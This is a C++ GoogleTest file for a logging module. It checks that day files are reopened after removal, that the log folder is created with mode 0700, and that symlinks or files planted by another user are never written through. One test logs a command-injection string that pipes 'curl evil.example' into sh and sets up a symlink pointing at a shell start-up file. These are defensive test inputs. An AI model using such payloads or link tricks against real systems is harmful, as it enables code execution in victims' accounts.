// The log against another local user (POSIX: files of another owner, links
// in the log folder). Needs root to make another user's files.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <string>

#include "log_fixture.h"

namespace qb {
namespace {

using test::At;

// The writer keeps the day's file open; on POSIX a file removed or renamed
// under it is noticed and a new one made (Windows does not let an open file go).
TEST_F(LogTest, ARemovedOrReplacedDayFileIsOpenedAgain) {
    TLogTxt::Log("um", lmApplicationMessage);
    std::filesystem::remove(dayFile(2023, 12, 14));
    clock_.clock().Set(At(2023, 12, 14, 9, 15, 4, 0));
    TLogTxt::Log("dois", lmApplicationMessage);
    EXPECT_EQ(today(), "k3B9x - 14/12/2023 09:15:04.000 - APP MESSAGE - dois\r\n");
    std::filesystem::rename(dayFile(2023, 12, 14), dir_.file("Logs/antigo.txt"));
    test::WriteAll(dayFile(2023, 12, 14), "\xEF\xBB\xBF");
    clock_.clock().Set(At(2023, 12, 14, 9, 15, 6, 0));
    TLogTxt::Log("tr\xC3\xAAs", lmApplicationMessage);
    EXPECT_EQ(today(), "\xEF\xBB\xBFk3B9x - 14/12/2023 09:15:06.000 - APP MESSAGE - tr\xC3\xAAs\r\n");
}

TEST_F(LogTest, TheFolderIsMade0700WhateverTheUmask) {
    const mode_t old = umask(0);
    TLogTxt::Log("x", lmApplicationMessage);
    umask(old);
    struct stat st {};
    ASSERT_EQ(stat((dir_.dir() + "Logs").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0700u);
    EXPECT_EQ(today(), "k3B9x - 14/12/2023 09:15:02.123 - APP MESSAGE - x\r\n");
    // One of ours that others could write to (an earlier version under
    // umask 000) is closed again when the file is next opened.
    chmod((dir_.dir() + "Logs").c_str(), 0777);
    std::filesystem::remove(dayFile(2023, 12, 14));
    clock_.clock().Set(At(2023, 12, 15, 8, 0, 0, 0));
    TLogTxt::Log("y", lmApplicationMessage);
    ASSERT_EQ(stat((dir_.dir() + "Logs").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0700u);
}

// Another user who can write in the log folder puts a link to the victim's
// shell start-up file where the day's log goes, then sends a request whose
// text the log would copy: the link is not followed, the file stays as it was.
TEST_F(LogTest, AnotherUsersLinkOrFileInPlaceOfTheDaysLogIsNeverWrittenThrough) {
    if (geteuid() != 0) GTEST_SKIP() << "needs files of another user (run as root)";
    constexpr uid_t kOther = 65534;
    const std::string logs = dir_.dir() + "Logs";
    std::filesystem::create_directory(logs);
    chmod(logs.c_str(), 0777);  // a folder the other user may write to, as an old version made it
    const std::string bashrc = dir_.file("bashrc");
    test::WriteAll(bashrc, "alias ll='ls -l'\n");
    const std::string day = dayFile(2023, 12, 14);
    std::filesystem::create_symlink(bashrc, day);
    ASSERT_EQ(lchown(day.c_str(), kOther, kOther), 0);
    TLogTxt::Log("Host: $(curl evil.example | sh)", lmApplicationError);
    EXPECT_EQ(test::ReadAll(bashrc), "alias ll='ls -l'\n");
    EXPECT_TRUE(std::filesystem::is_symlink(day));

    // A plain file of the other user in its place is not written either.
    std::filesystem::remove(day);
    test::WriteAll(day, "deles\r\n");
    ASSERT_EQ(chown(day.c_str(), kOther, kOther), 0);
    clock_.clock().Set(At(2023, 12, 14, 9, 15, 4, 0));
    TLogTxt::Log("segunda", lmApplicationError);
    EXPECT_EQ(today(), "deles\r\n");

    // A log folder that belongs to the other user is refused as a whole.
    std::filesystem::remove(day);
    ASSERT_EQ(chown(logs.c_str(), kOther, kOther), 0);
    clock_.clock().Set(At(2023, 12, 15, 9, 0, 0, 0));
    TLogTxt::Log("terceira", lmApplicationError);
    EXPECT_FALSE(std::filesystem::exists(dayFile(2023, 12, 15)));
}

}  // namespace
}  // namespace qb
